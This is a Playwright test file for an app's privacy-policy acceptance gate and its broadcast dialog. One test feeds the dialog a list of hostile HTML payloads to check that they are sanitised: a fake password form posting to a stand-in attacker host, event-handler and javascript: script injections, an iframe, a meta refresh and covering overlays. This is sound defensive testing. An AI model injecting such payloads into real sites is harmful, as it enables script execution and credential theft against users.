// The shell's gates and the broadcast: a member without an accepted privacy
// policy sees it, accepts it or declines; the pod's broadcast shows once per
// device. Production build, demo back end.
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import type { Page } from 'playwright-core';
import {
  DEMO_SWITCHES,
  baseUrl,
  checkAccessibility,
  demoMember,
  landingTitle,
  mainPage,
  newcomerMember,
  openApp,
  policyPage,
  screenshot,
  shownPage,
  storedPreferenceKeys,
  storedSignIn,
  storedUser,
  useBrowser,
} from './support';

/**
 * The tests give this stored entry either the plain word 'on' or a JSON broadcast with its own id,
 * subject and base64 message.
 */
const BROADCAST_OVERRIDE_KEY = DEMO_SWITCHES.broadcast;

/**
 * Null stands both for no stored user at all and for a stored user without a status, so it is the
 * answer before acceptance as well as after a logout.
 */
async function storedPolicyStatus(page: Page): Promise<unknown> {
  return (await storedUser(page))?.privacy_policy_status ?? null;
}

/** The policy, shown once its 3-second cover has gone. */
async function shownPolicy(page: Page) {
  const policy = policyPage(page);
  await policy.getByTitle('Privacy Policy').waitFor();
  // The limit of 6000 ms is twice the cover's 3 seconds, which leaves room for a slow start. The
  // wait is for the cover to leave the DOM, not merely to turn invisible.
  await policy.getByTestId('policy-cover').waitFor({ state: 'detached', timeout: 6000 });
  await policyPage.see(page);
  // Screenshots follow directly in some tests, and a font still loading would change how the text
  // is drawn.
  await page.evaluate(() => document.fonts.ready);
  return policy;
}

describe('privacy-policy gate', () => {
  const browser = useBrowser();

  it('shows the policy to a member who has not accepted it; "I Agree" leads to the main page', async () => {
    // An empty Express Menu after the acceptance leads straight on to the main page.
    const page = await openApp(browser(), {
      stored: { ...storedSignIn(newcomerMember), [DEMO_SWITCHES.expressMenu]: 'empty' },
      once: true,
    });
    const policy = await shownPolicy(page);
    // Only the part before '/n/' is compared, so '/onboarding/n/3' gives '/onboarding'. A path
    // without '/n/' comes back whole from the split.
    assert.equal(new URL(page.url()).pathname.split('/n/')[0], '/onboarding');
    // The pod's UTF-8 characters, read one byte each, are repaired; the escaped apostrophe shows as one.
    const text = page.frameLocator(`${shownPage}.onboarding-page iframe[title="Privacy Policy"]`);
    await text.getByText("The Demo Pod's members share what they choose - nothing more.").waitFor();
    await text.getByText(/We don't sell them/).waitFor();
    await policy.getByRole('button', { name: 'I Agree' }).waitFor();
    await policy.getByRole('button', { name: 'Cancel' }).waitFor();
    await screenshot(page, 'gates-1-policy');
    await checkAccessibility(page);

    await policy.getByRole('button', { name: 'I Agree' }).click();
    await mainPage.see(page);
    assert.equal(new URL(page.url()).pathname, '/home');
    // The main page showing is not enough for this test: the acceptance must also be in the stored
    // user, because the next start depends on it.
    assert.equal(await storedPolicyStatus(page), 'Accepted');
    await screenshot(page, 'gates-2-accepted-main-page');

    // The next start reads the acceptance back and goes straight to the main page.
    await page.goto(baseUrl);
    await mainPage.see(page);
    // count() does not wait, so it is read only after the main page has shown. The step also needs
    // the state the app itself stored: if the newcomer's sign-in were written afresh at this
    // start, the policy would be back.
    assert.equal(await policyPage(page).count(), 0);
    await page.close();
  });

  it('"Cancel" logs the member out and ends on the landing slides', async () => {
    const page = await openApp(browser(), { stored: storedSignIn(newcomerMember), once: true });
    const policy = await shownPolicy(page);
    await policy.getByRole('button', { name: 'Cancel' }).click();
    await landingTitle.see(page);
    assert.equal(new URL(page.url()).pathname, '/landing');
    // An empty list means that declining removed the sign-in entries the test began with, not just
    // the user's status.
    assert.deepEqual(await storedPreferenceKeys(page), []);
    await screenshot(page, 'gates-3-declined-landing');
    await page.close();
  });

  it('the back arrow declines as well', async () => {
    const page = await openApp(browser(), { stored: storedSignIn(newcomerMember), once: true });
    const policy = await shownPolicy(page);
    await policy.getByRole('button', { name: 'Back' }).click();
    await landingTitle.see(page);
    // Leaving by the arrow must not record an acceptance, so no 'Accepted' status may be left
    // behind.
    assert.equal(await storedPolicyStatus(page), null);
    await page.close();
  });
});

describe('broadcast message', () => {
  const browser = useBrowser();

  /** Waits for the main page's broadcast check to have had its answer. */
  async function reloadAndCheck(page: Page): Promise<void> {
    // The wait is set up before the reload and awaited after it. The answer can arrive while the
    // main page is still being drawn, and a wait begun only then would miss it and time out.
    const answered = page.waitForResponse((response) => response.url().endsWith('/broadcast'));
    await page.reload();
    await mainPage.see(page);
    await answered;
    // The check reads its store before it shows anything.
    await page.waitForTimeout(1000);
  }

  it('shows once, and not again after a reload; a new broadcast shows again', async () => {
    const page = await openApp(browser(), {
      stored: { ...storedSignIn(demoMember), [BROADCAST_OVERRIDE_KEY]: 'on' },
      once: true,
    });
    await mainPage.see(page);
    const dialog = page.getByRole('dialog', { name: 'Garden open day' });
    await dialog.getByText('The community garden is open to visitors on Saturday.').waitFor();
    await page.evaluate(() => document.fonts.ready);
    await screenshot(page, 'gates-4-broadcast');
    await checkAccessibility(page);
    await dialog.getByRole('button', { name: 'Close' }).click();
    await dialog.waitFor({ state: 'detached' });

    await reloadAndCheck(page);
    // Since count() reads the page at once, zero means something only because reloadAndCheck has
    // already waited for the broadcast's answer and one second more.
    assert.equal(await page.getByRole('dialog').count(), 0);
    await screenshot(page, 'gates-5-after-reload');

    // The same check with a broadcast of a new id: it shows, so the reload above did check.
    await page.evaluate(
      (key) =>
        localStorage.setItem(
          key,
          JSON.stringify({ notification_primary_id: 9002, notification_subject: 'Garden open day, again' }),
        ),
      BROADCAST_OVERRIDE_KEY,
    );
    // The override is read from storage, so the entry just written has to outlast this reload. It
    // carries id 9002 and no message, and its subject is enough to find the dialog by name.
    await reloadAndCheck(page);
    await page.getByRole('dialog', { name: 'Garden open day, again' }).waitFor();
    await page.close();
  });

  // Each one was seen to hide, cover, navigate or script the app from a broadcast.
  const HOSTILE = [
    'x<style>ion-app{visibility:hidden}</style>',
    '<form action="https://evil.test/steal" method="post"><input type="password" aria-label="Password"><button>Sign in</button></form>',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>',
    '<div class="app-dialog-backdrop">borrowed cover</div>',
    '<a href="https://evil.test/" target="_blank">a link</a>',
    '<img src="https://evil.test/a.png" onerror="document.body.dataset.hacked=1" alt="">',
    '<a href="javascript:document.body.dataset.hacked=1">script link</a>',
    '<svg><a xlink:href="javascript:document.body.dataset.hacked=1"><text y="20">svg link</text></a></svg>',
    '<svg onload="document.body.dataset.hacked=1"><circle r="2"/></svg>',
    '<iframe src="https://evil.test/"></iframe>',
    '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
    '<p>The garden is open.</p>',
  ].join('');

  it('keeps the app visible, in place and unscripted under a hostile broadcast, and its close icon tappable', async () => {
    const page = await openApp(browser(), {
      stored: {
        ...storedSignIn(demoMember),
        [BROADCAST_OVERRIDE_KEY]: JSON.stringify({
          notification_primary_id: 9666,
          notification_subject: 'Hostile',
          notification_message: Buffer.from(HOSTILE, 'utf8').toString('base64'),
        }),
      },
      once: true,
    });
    await mainPage.see(page);
    const dialog = page.getByRole('dialog', { name: 'Hostile' });
    // This harmless paragraph is the last piece of HOSTILE, so once it shows, the pieces before it
    // have been through the app's handling too.
    await dialog.getByText('The garden is open.').waitFor();
    await page.evaluate(() => document.fonts.ready);
    // Time for a refresh, an image error or a load handler to have done its work.
    await page.waitForTimeout(1000);
    await screenshot(page, 'gates-6-hostile-broadcast');

    assert.equal(await page.locator('ion-app').evaluate((el) => getComputedStyle(el).visibility), 'visible');
    // The dialog's own close button is left out of the count; a button brought in by the message,
    // such as the form's "Sign in", would be counted.
    assert.equal(await dialog.locator('style, form, input, button:not([aria-label="Close"]), iframe, meta').count(), 0);
    // The image's error handler and the svg's load handler would both set this same flag on the
    // body, so null shows that neither ran.
    assert.equal(await page.evaluate(() => document.body.dataset.hacked ?? null), null);
    // The meta refresh would have led to a page whose path is '/', so '/home' also shows that it
    // did not take effect.
    assert.equal(new URL(page.url()).pathname, '/home');
    // What lies on top at the close icon's centre is the icon itself.
    const close = dialog.getByRole('button', { name: 'Close' });
    assert.ok(
      await close.evaluate((button) => {
        // Both calls use viewport coordinates: a button at x 340 and 40 wide is probed at x 360.
        // contains() is true for the button itself and for an icon inside it, and false for a
        // cover lying over it or for null when the point is off the screen.
        const box = button.getBoundingClientRect();
        return button.contains(document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2));
      }),
      'nothing covers the close icon',
    );
    await checkAccessibility(page);
    await close.click();
    await dialog.waitFor({ state: 'detached' });
    await mainPage.see(page);
    await page.close();
  });

  it('fits a 200 kB broadcast on the screen: its message scrolls and the close icon stays in reach', async () => {
    // The sentence has 38 characters with its trailing space, so 5500 copies make 209,000 bytes of
    // plain ASCII before the base64 encoding adds a third.
    const long = `<p>${'A long broadcast that goes on and on. '.repeat(5500)}</p><p>The end.</p>`;
    const page = await openApp(browser(), {
      stored: {
        ...storedSignIn(demoMember),
        [BROADCAST_OVERRIDE_KEY]: JSON.stringify({
          notification_primary_id: 9667,
          notification_subject: 'Long',
          notification_message: Buffer.from(long, 'utf8').toString('base64'),
        }),
      },
      once: true,
    });
    const dialog = page.getByRole('dialog', { name: 'Long' });
    // Being in the DOM is all that is asked here, which shows that the long message arrived
    // complete. Bringing its end into view comes later.
    await dialog.getByText('The end.').waitFor({ state: 'attached' });
    const frame = (await dialog.boundingBox())!;
    // The 844 is the viewport height that phonePage sets. A dialog at y 40 with a height of 764
    // ends at 804 and passes.
    assert.ok(frame.y >= 0 && frame.y + frame.height <= 844, `the frame lies on the screen: ${JSON.stringify(frame)}`);
    const message = dialog.locator('.broadcast-message');
    // The text must overflow inside the message element instead of stretching the dialog: with 600
    // pixels visible, the content has to be taller than 6000.
    assert.ok(await message.evaluate((el) => el.scrollHeight > el.clientHeight * 10), 'the message scrolls');
    // The keyboard can scroll it too.
    assert.equal(await message.getAttribute('tabindex'), '0');
    // The value is larger than the greatest possible offset, and the browser cuts it down to that,
    // so the message lands exactly at its end.
    await message.evaluate((el) => (el.scrollTop = el.scrollHeight));
    await dialog.getByText('The end.').waitFor();
    await screenshot(page, 'gates-7-long-broadcast');
    // The click comes with the message scrolled to its end, so the close icon must not have
    // scrolled away with the text.
    await dialog.getByRole('button', { name: 'Close' }).click();
    await dialog.waitFor({ state: 'detached' });
    await page.close();
  });
});
